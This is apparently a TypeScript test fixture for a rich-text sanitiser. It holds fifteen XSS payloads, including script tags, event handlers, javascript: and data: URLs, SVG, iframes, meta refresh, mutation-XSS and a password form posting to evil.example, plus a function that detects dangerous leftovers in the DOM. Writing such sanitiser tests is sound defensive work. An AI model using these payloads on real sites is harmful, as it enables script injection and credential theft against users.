// Hostile bodies for the rich-text checks, shared by the component test and the browser journey.
// Each tries to set window.__pwned (or to show a dialog) and names a text that must still show.

export interface HostileBody {
  name: string;
  html: string;
  /** a text of the body that survives sanitising; '' when nothing should */
  keeps: string;
}

const PWN = 'window.__pwned=1';

export const HOSTILE_BODIES: readonly HostileBody[] = [
  { name: 'a script tag', html: `<script>${PWN}</script><p>正文一</p>`, keeps: '正文一' },
  { name: 'a picture with onerror', html: `<p>正文二</p><img src="/media/none.png" onerror="${PWN}" onload="${PWN}">`, keeps: '正文二' },
  { name: 'handlers on text and a details toggle', html: `<p onclick="${PWN}" onmouseover="${PWN}">正文三</p><details open ontoggle="${PWN}">x</details>`, keeps: '正文三' },
  { name: 'a javascript: link', html: `<a href="javascript:${PWN}">正文四</a>`, keeps: '正文四' },
  { name: 'an obfuscated javascript: link', html: `<a href="JaVa&#x09;ScRiPt&colon;${PWN}">正文五</a>`, keeps: '正文五' },
  { name: 'a data: link and a data: picture', html: `<a href="data:text/html,<script>${PWN}</script>">正文六</a><img src="data:image/svg+xml,<svg onload='${PWN}'>">`, keeps: '正文六' },
  { name: 'SVG with script and onload', html: `<p>正文七</p><svg onload="${PWN}"><script>${PWN}</script></svg>`, keeps: '正文七' },
  { name: 'frames, objects and embeds', html: `<iframe src="javascript:${PWN}"></iframe><iframe srcdoc="<script>parent.${PWN}</script>"></iframe><object data="javascript:${PWN}"></object><embed src="javascript:${PWN}"><p>正文八</p>`, keeps: '正文八' },
  { name: 'a form that asks for a password', html: `<form action="https://evil.example/steal"><input name="pw" type="password"><button>登录</button></form><p>正文九</p>`, keeps: '正文九' },
  { name: 'a fixed overlay', html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#000">正文十</div>', keeps: '正文十' },
  { name: 'a style sheet and a negative margin', html: '<p style="margin-top:-9999px">正文十一</p><style>body{display:none}</style>', keeps: '正文十一' },
  { name: 'a style that loads script', html: `<p style="background-image:url(javascript:${PWN});color:red">正文十二</p>`, keeps: '正文十二' },
  { name: 'a video with handlers', html: `<video src="/media/v.mp4" onerror="${PWN}" onplay="${PWN}"><source src="/media/v.mp4" onerror="${PWN}"></video><p>正文十三</p>`, keeps: '正文十三' },
  { name: 'a base and a meta refresh', html: `<base href="javascript:${PWN}//"><meta http-equiv="refresh" content="0;url=javascript:${PWN}"><p>正文十五</p>`, keeps: '正文十五' },
  { name: 'mutation through math and style', html: `<math><mtext><table><mglyph><style><img src=x onerror="${PWN}">`, keeps: '' },
];

/** What the rendered body must not contain, read from the live DOM. Empty when it is clean. */
export function hostileLeftovers(root: Element): string[] {
  const found: string[] = [];
  for (const el of [root, ...root.querySelectorAll('*')]) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'iframe', 'frame', 'object', 'embed', 'svg', 'math', 'form', 'input', 'button', 'style', 'base', 'meta', 'link'].includes(tag)) {
      found.push(`<${tag}>`);
    }
    for (const attr of [...el.attributes]) {
      const name = attr.name.toLowerCase();
      // eslint-disable-next-line no-control-regex -- browsers skip control characters in a scheme
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (['href', 'src', 'poster', 'action', 'formaction', 'data', 'srcdoc'].includes(name) && /^(javascript|data|vbscript):/.test(value)) {
        found.push(`${tag}[${name}=${value.slice(0, 20)}]`);
      }
      if (name === 'style' && /position|z-index|url\(|expression|margin[^;]*:-/.test(value)) found.push(`${tag}[style=${value}]`);
    }
  }
  return found;
}
